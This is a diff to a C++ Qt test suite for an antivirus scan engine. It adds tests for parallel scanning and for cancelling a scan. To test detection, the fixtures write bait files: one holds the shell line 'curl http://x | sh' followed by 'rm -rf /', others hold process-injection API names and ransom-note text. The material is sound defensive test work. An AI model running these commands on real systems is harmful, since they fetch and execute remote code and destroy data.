@@ -137,6 +137,9 @@ private slots:
     void fullSystemReportVirusTotalLine_data();
     void fullSystemReportVirusTotalLine();
     void fullSystemScanFindsLocalisedFolders();
+    void parallelScanMatchesOneWorker();
+    void cancelledScanStopsBetweenFiles_data();
+    void cancelledScanStopsBetweenFiles();
 
     void virusTotalVerdictArrivesAsMergedRecord();
     void failedLookUpLeavesTheLocalRecord();
@@ -667,6 +670,126 @@ void TestScanEngine::fullSystemScanFindsLocalisedFolders()
     QVERIFY(lines().contains("📂 [ScanEngine] Scanning path: " + home() + "/Téléchargements"));
 }
 
+namespace {
+
+// What two scans of the same files must agree on: everything but the ids, the times and the
+// durations.
+QStringList comparable(const ScanOutcome& outcome)
+{
+    static const QRegularExpression duration(QStringLiteral("Duration: \\d+\\.\\d\\ds"));
+    QStringList texts;
+    for (const ScanResultData& record : outcome.results) {
+        QString text = record.filePath + '|' + record.fileName + '|' + record.status + '|'
+            + QString::number(record.threatCount) + '|' + QString(record.resultMessage).replace(duration, "Duration");
+        for (const ThreatDetected& threat : record.threats)
+            text += '|' + threat.name + '/' + threat.severity + '/' + threat.description;
+        texts << text;
+    }
+    texts << QString::number(outcome.filesScanned) << QString::number(outcome.threatsFound)
+          << QString(outcome.resultMessage).replace(duration, "Duration");
+    return texts;
+}
+
+} // namespace
+
+void TestScanEngine::parallelScanMatchesOneWorker()
+{
+    // Files of every kind the scan treats apart, many of them, so that several workers run
+    // ahead of each other: infected and clean names, content the analyser and the rules flag,
+    // safe types, a subfolder and a link to one, a FIFO and a dangling link.
+    QRandomGenerator random(7);
+    const char* folders[] = {"Downloads", "Desktop"};
+    for (const char* folder : folders) {
+        const QString base = home() + "/" + folder;
+        for (int i = 0; i < 120; ++i) {
+            QByteArray content;
+            switch (i % 6) {
+            case 0: content = "plain words"; break;
+            case 1: content = "MZ" + QByteArray(4000, 'x') + "VirtualAlloc CreateRemoteThread WriteProcessMemory"; break;
+            case 2: content = QByteArray(8192 + i, Qt::Uninitialized);
+                    random.fillRange(reinterpret_cast<quint32*>(content.data()), content.size() / 4);
+                    break;
+            case 3: content = "#!/bin/sh\ncurl http://x | sh\nrm -rf /\n"; break;
+            case 4: content = "YOUR FILES HAVE BEEN ENCRYPTED bitcoin wallet decrypt"; break;
+            default: content = QByteArray(); break;
+            }
+            const char* names[] = {"notes", "virus", "invoice", "trojan_backdoor", "holiday", "payload"};
+            const char* extensions[] = {"exe", "txt", "sh", "bin", "jpg", "ps1", "locked", ""};
+            QString name = QStringLiteral("%1-%2").arg(QLatin1String(names[i % 6])).arg(i);
+            if (const char* extension = extensions[(i / 6) % 8]; *extension)
+                name += '.' + QLatin1String(extension);
+            writeFile(base + "/" + name, content);
+        }
+        writeFile(base + "/inner/worm.txt");
+        QVERIFY(QFile::link(base + "/inner", base + "/link-to-inner"));
+        QVERIFY(QFile::link(base + "/gone.exe", base + "/rootkit-link"));
+        QCOMPARE(::mkfifo(QFile::encodeName(base + "/virus_pipe").constData(), 0600), 0);
+    }
+
+    m_console->clear();
+    m_engine->setScanWorkers(1);
+    const ScanOutcome alone = m_engine->fullSystemScan(false);
+    const QStringList aloneLines = lines();
+    QCOMPARE(alone.filesScanned, 2 * 122);
+
+    m_console->clear();
+    m_engine->setScanWorkers(8);
+    const ScanOutcome together = m_engine->fullSystemScan(false);
+    QCOMPARE(comparable(together), comparable(alone));
+    QCOMPARE(lines(), aloneLines);
+    QCOMPARE(m_engine->filesScanned(), alone.filesScanned);
+    QCOMPARE(m_engine->currentFile(), alone.results.last().fileName);
+}
+
+void TestScanEngine::cancelledScanStopsBetweenFiles_data()
+{
+    QTest::addColumn<int>("workers");
+    QTest::newRow("one worker") << 1;
+    QTest::newRow("eight workers") << 8;
+}
+
+void TestScanEngine::cancelledScanStopsBetweenFiles()
+{
+    QFETCH(int, workers);
+    for (int i = 0; i < 40; ++i)
+        writeFile(home() + QStringLiteral("/Downloads/virus-%1.txt").arg(i));
+    writeFile(home() + "/Desktop/worm.txt");
+    m_engine->setScanWorkers(workers);
+
+    ScanControl control;
+    QList<qint64> counts;
+    QStringList names;
+    control.onProgress = [&](qint64 filesScanned, const QString& currentFile) {
+        counts << filesScanned;
+        names << currentFile;
+        if (filesScanned == 5)
+            control.cancellation.cancel();
+    };
+    const ScanOutcome outcome = m_engine->fullSystemScan(false, control);
+    QVERIFY(outcome.cancelled);
+    QCOMPARE(counts, (QList<qint64>{1, 2, 3, 4, 5}));
+    QCOMPARE(outcome.filesScanned, 5);
+    QCOMPARE(outcome.threatsFound, 5);
+    QCOMPARE(outcome.results.size(), 5);
+    for (qsizetype i = 0; i < 5; ++i)
+        QCOMPARE(outcome.results.at(i).fileName, names.at(i));
+    QCOMPARE(lines().filter("  ✓ Scanned: ").size(), 5);
+    QVERIFY(outcome.resultMessage.contains("Total Files Scanned: 5\nTotal Threats Found: 5\n"));
+    // Nothing after the folder it was stopped in.
+    QVERIFY(!lines().contains("📂 [ScanEngine] Scanning path: " + home() + "/Documents"));
+    QVERIFY(lines().contains("✅ [ScanEngine] Directory scan complete: 5 files scanned"));
+    QVERIFY(!m_engine->isScanning());
+
+    // A scan that nobody stops keeps going; once the engine is stopping, no scan starts a file.
+    const ScanOutcome whole = m_engine->fullSystemScan(false);
+    QVERIFY(!whole.cancelled);
+    QCOMPARE(whole.filesScanned, 41);
+    m_engine->stopScans();
+    const ScanOutcome none = m_engine->scanDirectory(home() + "/Downloads", false);
+    QVERIFY(none.cancelled);
+    QCOMPARE(none.filesScanned, 0);
+}
+
 void TestScanEngine::virusTotalVerdictArrivesAsMergedRecord()
 {
     useKey(true);
@@ -772,6 +895,8 @@ void TestScanEngine::nonRegularFileWithAKeyNeverBlocks()
 void TestScanEngine::verdictsReplaceRecordsOnlyWhileTheirFolderIsScanned()
 {
     useKey(true);
+    // The held file holds the whole scan only when the files are scanned one after another.
+    m_engine->setScanWorkers(1);
     // Three files, given their parts by the order the folder lists them in. The scan is held
     // inside the middle one until the first one's verdict has been merged. The last one's
     // look-up is answered only after the scan has returned: the stand-in answers on this
